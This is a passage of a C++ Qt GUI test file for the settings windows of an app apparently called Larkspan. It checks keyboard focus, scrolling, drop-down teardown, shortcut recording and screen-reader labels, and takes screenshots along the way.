                    shoot(QStringLiteral("app-picker-short"));
                QTest::keyClick(popover, Qt::Key_Escape);
                ASSERT_TRUE(waitUntil([&] { return !screen->pickingApp(); }));
                settle(50);
            }
        }
        view->route()->closeSettings();
        settle(50);
    }
}

// On a short screen (twice the scale on a 1280x800 screen leaves 400 of height) what has the keys
// is scrolled into sight in every area that scrolls, once its size is known, and every text of a
// scrolling area can be reached by keys: the welcome's last step read to its end by End; Clear
// history's question, whose default takes the keys as it is made, shown with its buttons; the
// help's Capture, and its footer by End; the result card's buttons under an open preview.
TEST_F(SettingsWindowsTest, SettingsPagesAndTheWindowKeepWhatHasTheKeysInSight)
{
    makeStore();
    for (int n = 0; n < 3; ++n)
        insertText(QStringLiteral("entry %1").arg(n), 100 + n);
    desktop.capturesScreen = true;
    settings.setHasSeenWelcome(false);
    open();
    QQuickWindow* popover = window();
    popover->setProperty("availableHeight", 400);
    const auto sceneRect = [](const QQuickItem* item) {
        return item->mapRectToScene(QRectF(0, 0, item->width(), item->height()));
    };
    // The item lies whole inside the area (inside the window when no area is given).
    const auto inside = [&](const QQuickItem* item, const QQuickItem* area = nullptr) {
        if (!item || !item->isVisible())
            return false;
        const QRectF seen = area ? sceneRect(area) : QRectF(0, 0, popover->width(), popover->height());
        return seen.adjusted(-0.5, -0.5, 0.5, 0.5).contains(sceneRect(item));
    };
    const auto tabTo = [&](const std::function<bool(const QQuickItem*)>& wanted) -> QQuickItem* {
        for (int i = 0; i < 40; ++i) {
            QQuickItem* focused = popover->activeFocusItem();
            if (focused && wanted(focused))
                return focused;
            QTest::keyClick(popover, Qt::Key_Tab);
        }
        return nullptr;
    };
    const auto titled = [](const char* text) {
        return [text](const QQuickItem* item) { return item->property("text").toString() == QLatin1String(text); };
    };

    // The welcome's last step.
    for (int step = 0; step < WelcomeFlow::lastStep(); ++step) {
        QQuickItem* next = findItem(popover->contentItem(), QStringLiteral("welcomeNext"));
        ASSERT_NE(next, nullptr);
        QMetaObject::invokeMethod(next, "clicked");
    }
    QQuickItem* stepArea = findItem(popover->contentItem(), QStringLiteral("welcomeStepArea"));
    ASSERT_NE(stepArea, nullptr);
    QQuickItem* lastText = nullptr;
    ASSERT_TRUE(QTest::qWaitFor([&] {
        const QList<QQuickItem*> texts = itemsNamed(popover->contentItem(), QStringLiteral("welcomeTip"));
        lastText = texts.isEmpty() ? nullptr : texts.last();
        return lastText && lastText->property("text").toString().contains(QLatin1String("health check"));
    }));
    findItem(popover->contentItem(), QStringLiteral("welcomeNext"))->forceActiveFocus(Qt::TabFocusReason);
    // The step is laid out (its tips wrap) before its end is asked for: it is taller than its area.
    ASSERT_TRUE(QTest::qWaitFor([&] {
        return stepArea->property("contentHeight").toReal() > stepArea->height() + 0.5 && !inside(lastText, stepArea);
    })) << "the last step fits its area here: nothing to scroll";
    QTest::keyClick(popover, Qt::Key_End);
    EXPECT_TRUE(QTest::qWaitFor([&] { return inside(lastText, stepArea); }))
        << "End does not bring the step's last text into sight";
    shoot(QStringLiteral("keys-welcome-end"));
    QTest::keyClick(popover, Qt::Key_Home);
    EXPECT_TRUE(QTest::qWaitFor([&] { return stepArea->property("contentY").toReal() <= 0; }));
    settings.setHasSeenWelcome(true);
    ASSERT_TRUE(QTest::qWaitFor([&] { return shows(popover, "searchRow"); }));

    // Clear history's question, its default given the keys as it is made.
    view->route()->setSettingsPage(WindowTypes::SettingsPage::about);
    view->route()->setShowSettings(true);
    ASSERT_TRUE(QTest::qWaitFor([&] { return popover->findChild<SettingsScreen*>() != nullptr; }));
    auto* screen = popover->findChild<SettingsScreen*>();
    QQuickItem* pageArea = find(popover, "settingsPageArea");
    ASSERT_NE(pageArea, nullptr);
    // Shown, with the keys on its page's tab: then Clear, as by Return on it.
    ASSERT_TRUE(QTest::qWaitFor([&] {
        return popover->activeFocusItem()
               && popover->activeFocusItem()->objectName() == QLatin1String("settingsPageTab");
    }));
    screen->press(QStringLiteral("clearHistory"));
    QQuickItem* keep = nullptr;
    ASSERT_TRUE(QTest::qWaitFor([&] {
        keep = popover->activeFocusItem();
        return keep && titled("Cancel")(keep);
    }));
    QQuickItem* line = keep;
    while (line && !line->property("shownWithFocus").toBool())
        line = line->parentItem();
    ASSERT_NE(line, nullptr);
    EXPECT_TRUE(QTest::qWaitFor([&] { return inside(line, pageArea); }))
        << "the question with the keys lies at " << sceneRect(line).top() << "–" << sceneRect(line).bottom()
        << ", the page shows " << sceneRect(pageArea).top() << "–" << sceneRect(pageArea).bottom();
    shoot(QStringLiteral("keys-clear-question"));
    QTest::keyClick(popover, Qt::Key_Return);
    view->route()->closeSettings();
    ASSERT_TRUE(QTest::qWaitFor([&] { return shows(popover, "searchRow"); }));

    // The help: Capture by Tab, the footer by End.
    QTest::keyClick(popover, Qt::Key_Slash, Qt::ControlModifier);
    ASSERT_TRUE(QTest::qWaitFor([&] { return view->route()->showHelp(); }));
    QQuickItem* capture = tabTo(titled("Capture"));
    ASSERT_NE(capture, nullptr) << "Tab does not reach Capture";
    EXPECT_TRUE(QTest::qWaitFor([&] { return inside(capture); })) << "Capture has the keys out of sight";
    shoot(QStringLiteral("keys-help-capture"));
    QTest::keyClick(popover, Qt::Key_End);
    EXPECT_TRUE(QTest::qWaitFor([&] { return inside(find(popover, "footer")); }))
        << "End does not bring the help's footer into sight";
    QTest::keyClick(popover, Qt::Key_Escape);
    ASSERT_TRUE(QTest::qWaitFor([&] { return !view->route()->showHelp(); }));

    // The result card under an open preview.
    view->list()->selectFirst();
    view->preview()->setIsPreviewing(true);
    view->actions()->setResult(
        ActionResult{QStringLiteral("QR code ready"), QStringLiteral("entry 2"), false, std::nullopt});
    ASSERT_TRUE(QTest::qWaitFor([&] { return showsBelow(popover, "resultCard"); }));
    for (const char* name : {"copyResult", "dismissResult"}) {
        SCOPED_TRACE(name);
        QQuickItem* button =
            tabTo([name](const QQuickItem* item) { return item->objectName() == QLatin1String(name); });
        ASSERT_NE(button, nullptr) << "Tab does not reach " << name;
        EXPECT_TRUE(QTest::qWaitFor([&] { return inside(button); })) << name << " has the keys out of sight";
    }
    shoot(QStringLiteral("keys-result-card"));
}

// Every items named `name` under `item` that show.
QList<QQuickItem*> shownItems(QQuickItem* item, const QString& name)
{
    QList<QQuickItem*> out;
    if (!item->isVisible())
        return out;
    if (item->objectName() == name)
        out << item;
    for (QQuickItem* child : item->childItems())
        out << shownItems(child, name);
    return out;
}

// The mouse wheel reaches the end of every page, wherever the pointer rests on it: over the
// titles, over the controls at the right, over the self-check's text field. No shortcut field is
// cut: each has its full width, inside the page (this runs again at twice the scale).
TEST_F(SettingsWindowsTest, SettingsPagesScrollToTheirEndsByWheelAndShowWholeShortcuts)
{
    open();
    QQuickWindow* popover = window();
    view->route()->openSettings();
    QTest::qWait(100);
    QElapsedTimer clockTicks;
    clockTicks.start();
    for (const WindowTypes::SettingsPage page :
         {WindowTypes::SettingsPage::general, WindowTypes::SettingsPage::pasting, WindowTypes::SettingsPage::privacy,
          WindowTypes::SettingsPage::tools, WindowTypes::SettingsPage::about}) {
        view->route()->setSettingsPage(page);
        QTest::qWait(100);
        QQuickItem* area = find(popover, "settingsPageArea");
        ASSERT_NE(area, nullptr);
        const QList<QQuickItem*> shortcuts = shownItems(area, QStringLiteral("shortcutRecorder"));
        if (page == WindowTypes::SettingsPage::general) {
            EXPECT_GE(shortcuts.size(), 3);
        }
        for (QQuickItem* shortcut : shortcuts) {
            SCOPED_TRACE(shortcut->property("text").toString().toStdString());
            EXPECT_GE(shortcut->width() + 0.5, shortcut->implicitWidth());
            const QRectF place = shortcut->mapRectToItem(area, QRectF(0, 0, shortcut->width(), shortcut->height()));
            EXPECT_GE(place.left(), 0);
            EXPECT_LE(place.right(), area->width() + 0.5);
        }
        for (const qreal across : {0.3, 0.8}) {
            SCOPED_TRACE(testing::Message() << int(page) << " at " << across);
            area->setProperty("contentY", 0);
            const QPointF at = area->mapToScene(QPointF(area->width() * across, area->height() / 2));
            const qreal end = area->property("contentHeight").toReal() - area->height();
            // Turns of the wheel, ten at a time, until a batch moves the page no more.
            qreal last = -1;
            for (int batch = 0; batch < 60 && area->property("contentY").toReal() != last; ++batch) {
                last = area->property("contentY").toReal();
                for (int turn = 0; turn < 10; ++turn) {
                    QWheelEvent wheel(at, popover->mapToGlobal(at), QPoint(), QPoint(0, -120), Qt::NoButton,
                                      Qt::NoModifier, Qt::NoScrollPhase, false);
                    wheel.setTimestamp(ulong(clockTicks.elapsed()));
                    QGuiApplication::sendEvent(popover, &wheel);
                    QTest::qWait(10);
                }
                QTest::qWait(300);
            }
            EXPECT_NEAR(area->property("contentY").toReal(), end, 1.0);
        }
    }
}

// The Pasting and AI & tools pages with their editors, the picker and a shortcut recording.
// Every drop-down of a page, by visual tree (the pages' lines are made by repeaters).
void collectDropDowns(QQuickItem* item, QList<QQuickItem*>& found)
{
    if (item->isVisible() && item->inherits("QQuickComboBox"))
        found << item;
    for (QQuickItem* child : item->childItems())
        collectDropDowns(child, found);
}

// Closing the window while the self-check waits for another application to come to the front
// ends the wait: nothing keeps polling behind the closed window, and it shows "Identify" again.
TEST_F(SettingsWindowsTest, ClosingTheWindowEndsTheSelfChecksWait)
{
    open();
    QQuickWindow* popover = window();
    view->route()->setSettingsPage(WindowTypes::SettingsPage::privacy);
    view->route()->setShowSettings(true);
    QTest::qWait(50);
    auto* screen = popover->findChild<SettingsScreen*>();
    ASSERT_NE(screen, nullptr);
    SelfCheckView& check = screen->more()->selfCheck();
    check.identify();
    ASSERT_TRUE(check.listening());
    clock.advanceSeconds(2);
    EXPECT_TRUE(check.listening());

    controller.close();
    ASSERT_TRUE(QTest::qWaitFor([&] { return !popover->isVisible(); }));
    EXPECT_TRUE(QTest::qWaitFor([&] { return !check.listening(); }, 2000));
    EXPECT_EQ(check.identifyButton(), QStringLiteral("Identify"));
    // Another application comes to the front: no wait is left to see it.
    workspace.setFront(QStringLiteral("org.gnome.Terminal"), QStringLiteral("Terminal"));
    clock.advanceSeconds(60);
    EXPECT_FALSE(check.hasReport());

    // Opened again, the check starts afresh and finds it.
    controller.toggle(false);
    ASSERT_TRUE(QTest::qWaitForWindowExposed(popover));
    check.identify();
    EXPECT_TRUE(check.listening());
    clock.advanceSeconds(1);
    EXPECT_TRUE(check.hasReport());
    EXPECT_FALSE(check.listening());
}

// A drop-down's list is made when it first opens. Leaving the page (or closing the window) after
// that destroyed the list's rows while they were hidden, which crashed.
TEST_F(SettingsWindowsTest, PagesAndTheWindowGoAfterTheirDropDownsAndPickerWereUsed)
{
    apps.installed = {
        {QStringLiteral("org.gnome.Terminal"), QStringLiteral("Terminal"), QStringLiteral("utilities-terminal")},
        {QStringLiteral("firefox-esr"), QStringLiteral("Firefox ESR"), QStringLiteral("firefox-esr")}};
    open();
    QQuickWindow* popover = window();
    view->route()->setSettingsPage(WindowTypes::SettingsPage::privacy);
    view->route()->setShowSettings(true);
    QTest::qWait(50);
    auto* screen = popover->findChild<SettingsScreen*>();
    ASSERT_NE(screen, nullptr);
    for (const auto page :
         {WindowTypes::SettingsPage::privacy, WindowTypes::SettingsPage::general, WindowTypes::SettingsPage::privacy}) {
        screen->setPage(page);
        QTest::qWait(50);
        QList<QQuickItem*> dropDowns;
        collectDropDowns(popover->contentItem(), dropDowns);
        ASSERT_FALSE(dropDowns.isEmpty());
        for (QQuickItem* dropDown : std::as_const(dropDowns)) {
            auto* list = dropDown->property("popup").value<QObject*>();
            ASSERT_NE(list, nullptr);
            QMetaObject::invokeMethod(list, "open");
            ASSERT_TRUE(waitUntil([&] { return list->property("opened").toBool(); }, 3000));
            QMetaObject::invokeMethod(list, "close");
            ASSERT_TRUE(waitUntil([&] { return !list->property("visible").toBool(); }, 3000));
        }
        // The picker's list too.
        if (page == WindowTypes::SettingsPage::privacy) {
            screen->press(QStringLiteral("addIgnoredApp"));
            ASSERT_TRUE(waitUntil([&] { return screen->pickingApp(); }, 3000));
            QTest::qWait(100);
            QTest::keyClick(popover, Qt::Key_Escape);
            ASSERT_TRUE(waitUntil([&] { return !screen->pickingApp(); }, 3000));
        }
        screen->setPage(WindowTypes::SettingsPage::pasting);
        QTest::qWait(50);
    }
    // Whatever was opened, the settings and the window go cleanly.
    view->route()->setShowSettings(false);
    QTest::qWait(50);
    view->route()->setShowSettings(true);
    screen = popover->findChild<SettingsScreen*>();
    ASSERT_NE(screen, nullptr);
    screen->setPage(WindowTypes::SettingsPage::privacy);
    QTest::qWait(50);
    QList<QQuickItem*> dropDowns;
    collectDropDowns(popover->contentItem(), dropDowns);
    ASSERT_FALSE(dropDowns.isEmpty());
    auto* list = dropDowns.first()->property("popup").value<QObject*>();
    QMetaObject::invokeMethod(list, "open");
    ASSERT_TRUE(waitUntil([&] { return list->property("opened").toBool(); }, 3000));
    QMetaObject::invokeMethod(list, "close");
    ASSERT_TRUE(waitUntil([&] { return !list->property("visible").toBool(); }, 3000));
    closePopover();
}

TEST_F(SettingsWindowsTest, SettingsPagesOfPastingToolsEditorsPickerAndRecorder)
{
    apps.installed = {
        {QStringLiteral("org.gnome.Terminal"), QStringLiteral("Terminal"), QStringLiteral("utilities-terminal")},
        {QStringLiteral("firefox-esr"), QStringLiteral("Firefox ESR"), QStringLiteral("firefox-esr")},
        {QStringLiteral("org.gnome.Nautilus"), QStringLiteral("Files"), QStringLiteral("org.gnome.Nautilus")}};
    pasting.facts.meaningAvailable = true;
    settings.setAppRules({{QStringLiteral("org.gnome.Terminal"),
                           AppPasteRule{QStringLiteral("Terminal"), QStringLiteral("Single line")}}});
    open();
    QQuickWindow* popover = window();
    view->route()->setSettingsPage(WindowTypes::SettingsPage::pasting);
    view->route()->setShowSettings(true);
    QTest::qWait(50);
    auto* screen = popover->findChild<SettingsScreen*>();
    ASSERT_NE(screen, nullptr);
    shoot(QStringLiteral("settings-pasting"));
    screen->press(QStringLiteral("addRule"));
    QTest::qWait(50);
    ASSERT_NE(screen->ruleEditor(), nullptr);
    screen->ruleEditor()->chooseAction(int(allRuleActions().indexOf(RuleAction::deleteAfter)));
    screen->ruleEditor()->setValue(QStringLiteral("0"));
    scrollTo(0.6);
    shoot(QStringLiteral("settings-pasting-rule-editor"));
    screen->ruleEditor()->cancel();
    screen->press(QStringLiteral("addRule"));
    screen->ruleEditor()->setName(QStringLiteral("Links to read later"));
    screen->ruleEditor()->chooseKind(int(allRuleKinds().indexOf(RuleKind::link)));
    screen->ruleEditor()->chooseAction(int(allRuleActions().indexOf(RuleAction::collection)));
    screen->ruleEditor()->setValue(QStringLiteral("Reading"));
    screen->ruleEditor()->save();
    QTest::qWait(50);
    scrollTo(0.3);
    shoot(QStringLiteral("settings-pasting-rules"));
    scrollTo(1.0);
    shoot(QStringLiteral("settings-pasting-end"));

    view->route()->setSettingsPage(WindowTypes::SettingsPage::tools);
    screen->setPage(WindowTypes::SettingsPage::tools);
    QTest::qWait(50);
    shoot(QStringLiteral("settings-tools"));
    screen->press(QStringLiteral("addAction"));
    QTest::qWait(50);
    shoot(QStringLiteral("settings-tools-action-editor"));
    screen->actionEditor()->cancel();

    screen->setPage(WindowTypes::SettingsPage::privacy);
    screen->press(QStringLiteral("addIgnoredApp"));
    QTest::qWait(100);
    EXPECT_TRUE(shows(popover, "appPicker") || screen->pickingApp());
    shoot(QStringLiteral("settings-app-picker"));
    QTest::keyClick(popover, Qt::Key_Escape); // cancels the picker, not the popover
    QTest::qWait(50);
    EXPECT_FALSE(screen->pickingApp());
    scrollTo(0.45);
    shoot(QStringLiteral("settings-privacy-network"));

    // Recording: the hot keys go off, a refused key shows why, Escape ends it and the popover stays.
    screen->setPage(WindowTypes::SettingsPage::general);
    QTest::qWait(50);
    ShortcutRecorder* recorder = screen->recorder(QStringLiteral("shortcut.open"));
    ASSERT_NE(recorder, nullptr);
    // Reached by Tab and started by Space, like every other control.
    for (int i = 0; i < 20 && !recorder->recording(); ++i) {
        QTest::keyClick(popover, Qt::Key_Tab);
        QQuickItem* focused = popover->activeFocusItem();
        if (focused && focused->objectName() == QLatin1String("shortcutRecorder"))
            QTest::keyClick(popover, Qt::Key_Space);
    }
    ASSERT_TRUE(recorder->recording());
    EXPECT_TRUE(hotKeys.shortcutsSuspended());
    EXPECT_TRUE(registrar.live.isEmpty());
    QTest::keyClick(popover, Qt::Key_K, Qt::ShiftModifier);
    QTest::qWait(50);
    EXPECT_FALSE(recorder->message().isEmpty());
    shoot(QStringLiteral("settings-recording"));
    QTest::keyClick(popover, Qt::Key_Escape);
    EXPECT_FALSE(recorder->recording());
    EXPECT_FALSE(hotKeys.shortcutsSuspended());
    EXPECT_FALSE(registrar.live.isEmpty());
    EXPECT_TRUE(view->route()->showSettings());
    EXPECT_TRUE(popover->isVisible());

    // The popover hiding mid-recording gives the hot keys back.
    recorder->start(popover);
    EXPECT_TRUE(hotKeys.shortcutsSuspended());
    popover->hide();
    EXPECT_FALSE(recorder->recording());
    EXPECT_FALSE(hotKeys.shortcutsSuspended());
    EXPECT_FALSE(registrar.live.isEmpty());
}

// What a screen reader gets of a shortcut row: the button says what it shows while it records,
// Reset is a button it can press, and a refusal is read with its sentence.
TEST_F(SettingsWindowsTest, TheShortcutRecorderSpeaksAndItsResetCanBePressed)
{
    settings.setShortcut(Shortcut{40, Shortcut::Control | Shortcut::Option}, ShortcutAction::open);
    open();
    view->route()->setSettingsPage(WindowTypes::SettingsPage::general);
    view->route()->setShowSettings(true);
    QTest::qWait(50);
    QQuickWindow* popover = window();
    auto* screen = popover->findChild<SettingsScreen*>();
    ASSERT_NE(screen, nullptr);
    ShortcutRecorder* recorder = screen->recorder(QStringLiteral("shortcut.open"));
    ASSERT_NE(recorder, nullptr);
    QQuickItem* button = nullptr;
    for (int i = 0; i < 40 && !button; ++i) {
        QTest::keyClick(popover, Qt::Key_Tab);
        QQuickItem* focused = popover->activeFocusItem();
        if (focused && focused->objectName() == QLatin1String("shortcutRecorder"))
            button = focused;
    }
    ASSERT_NE(button, nullptr);
    QAccessibleInterface* spoken = QAccessible::queryAccessibleInterface(button);
    ASSERT_NE(spoken, nullptr);
    EXPECT_EQ(spoken->text(QAccessible::Name), QStringLiteral("Open Larkspan shortcut"));
    EXPECT_EQ(spoken->text(QAccessible::Description), QStringLiteral("Ctrl+Alt+K"));
    QTest::keyClick(popover, Qt::Key_Space);
    ASSERT_TRUE(recorder->recording());
    EXPECT_EQ(spoken->text(QAccessible::Description), QStringLiteral("Press the new shortcut\u2026"));
    QTest::keyClick(popover, Qt::Key_K, Qt::ShiftModifier);
    QTest::qWait(50);
    ASSERT_FALSE(recorder->message().isEmpty());
    // The button's own row: the recorder control holds the button's row and the refusal under it.
    QQuickItem* control = button->parentItem()->parentItem();
    QQuickItem* refusal = findItem(control, QStringLiteral("shortcutRefusal"));
    ASSERT_NE(refusal, nullptr);
    QAccessibleInterface* alert = QAccessible::queryAccessibleInterface(refusal);
    ASSERT_NE(alert, nullptr);
    EXPECT_EQ(alert->text(QAccessible::Name), recorder->message());
    QTest::keyClick(popover, Qt::Key_Escape);
    EXPECT_FALSE(recorder->recording());
    EXPECT_EQ(spoken->text(QAccessible::Description), QStringLiteral("Ctrl+Alt+K"));

    QQuickItem* reset = findItem(control, QStringLiteral("shortcutReset"));
    ASSERT_NE(reset, nullptr);
    ASSERT_TRUE(reset->isVisible());
    shoot(QStringLiteral("settings-shortcut-reset"));
    QAccessibleInterface* link = QAccessible::queryAccessibleInterface(reset);
    ASSERT_NE(link, nullptr);
    EXPECT_EQ(link->role(), QAccessible::Button);
    EXPECT_EQ(link->text(QAccessible::Name), QStringLiteral("Reset Open Larkspan shortcut to Ctrl+Alt+V"));
    ASSERT_NE(link->actionInterface(), nullptr);
    ASSERT_TRUE(link->actionInterface()->actionNames().contains(QAccessibleActionInterface::pressAction()));
    link->actionInterface()->doAction(QAccessibleActionInterface::pressAction());
    EXPECT_EQ(settings.shortcut(ShortcutAction::open), standardShortcut(ShortcutAction::open));
}

TEST(SettingsWindowsScale, DrawsEveryScreenAtTwiceTheScale)
{
    drawAgainAtTwiceTheScale(QStringLiteral("SettingsWindowsTest.SettingsPages*:SettingsWindowsTest.Welcome*"),
                             QStringLiteral("settings-general@2x.png"));
}

} // namespace
} // namespace larkspan::test
